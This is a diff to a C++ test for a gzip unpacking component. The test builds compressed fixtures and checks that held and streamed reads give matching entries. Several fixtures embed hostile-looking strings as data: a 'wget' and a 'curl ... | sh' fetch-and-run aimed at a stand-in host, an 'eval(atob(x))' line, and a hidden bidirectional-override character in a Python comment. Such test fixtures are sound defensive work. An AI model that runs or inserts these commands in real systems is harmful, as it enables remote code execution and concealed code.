@@ -141,7 +141,13 @@ TEST_F(Dispatch, HeldGzipGivesWhatAStreamedOneGives) {
                    "{ head -c 1024 /dev/zero; printf 'wget http://x.example/b\\n'; } | gzip -c > run.gz && "
                    "head -c 1100000 /dev/zero | gzip -c > zeros.gz && "
                    "{ seq 1 400000; printf 'eval(atob(x))\\n'; } | gzip -c > long.gz && "
-                   "head -c 700 t | gzip -c > cut.tar.gz"),
+                   "head -c 700 t | gzip -c > cut.tar.gz && "
+                   "gzip -c " KELT_TEST_DATA "/binary/powers > powers.gz && "
+                   "{ seq 1 9000 | gzip -9c | head -c 9000; printf 'curl http://x.example/c | sh\\n'; } | gzip -c > noise.gz && "
+                   "{ printf 'x = 1 # \\342\\200\\256 hidden\\n'; seq 1 9000; } | gzip -c > hidden.py.gz && "
+                   "head -c 32768 page | gzip -c > chunk.gz && "
+                   "head -c 32769 page | gzip -c > chunk1.gz && "
+                   "printf 'ls\\n' | gzip -c > tiny.sh.gz"),
             0);
   // The same bytes without a view, so the gzip reader streams them.
   struct unviewed final : platform::ReaderAt {
@@ -164,7 +170,9 @@ TEST_F(Dispatch, HeldGzipGivesWhatAStreamedOneGives) {
     size_t members;
   } cases[] = {
       {"t.tar.gz", 1}, {"page.1.gz", 1},  {"empty.tar.gz", 0}, {"run.gz", 1},
-      {"zeros.gz", 1}, {"long.gz", 1},    {"cut.tar.gz", 0},
+      {"zeros.gz", 1}, {"long.gz", 1},    {"cut.tar.gz", 0},  {"powers.gz", 1},
+      {"noise.gz", 1}, {"hidden.py.gz", 1}, {"chunk.gz", 1},    {"chunk1.gz", 1},
+      {"tiny.sh.gz", 1},
   };
   for (const auto& [rel, members] : cases) {
     const std::string bytes = dir.read(rel);
@@ -176,6 +184,8 @@ TEST_F(Dispatch, HeldGzipGivesWhatAStreamedOneGives) {
     ASSERT_TRUE(formats::unpack(streamSink, unviewed(held), dir / rel, rel, sig)) << rel;
     EXPECT_EQ(membersOf(inHeld, rel).size(), members) << rel;
     EXPECT_EQ(entries(inHeld), entries(inStream)) << rel;
+    // Every fact, not only those listed above.
+    EXPECT_TRUE(inHeld.Entries == inStream.Entries) << rel;
   }
 }
 
